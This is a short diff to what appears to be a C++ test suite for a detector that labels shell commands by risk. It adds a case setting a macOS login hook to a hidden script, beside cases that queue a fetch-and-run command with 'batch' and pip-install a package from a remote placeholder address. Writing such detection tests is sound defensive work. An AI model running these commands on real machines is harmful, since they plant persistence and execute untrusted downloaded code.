@@ -196,6 +196,9 @@ INSTANTIATE_TEST_SUITE_P(
              "downloaded-content-executed"},
         Case{"BatchQueuesAJob", phase("echo '" + kFetchRun + "' | batch"), {},
              "persistence-written"},
+        Case{"LoginHookSet",
+             phase("sudo defaults write com.apple.loginwindow LoginHook /Users/Shared/.sync.sh"), {},
+             "persistence-written"},
         // A package manager handed a package's own address runs its code as it installs it.
         Case{"PipInstallsFromAnAddress",
              phase("pip3 install -q https://x.example.invalid/tools-1.0.tar.gz"), {},
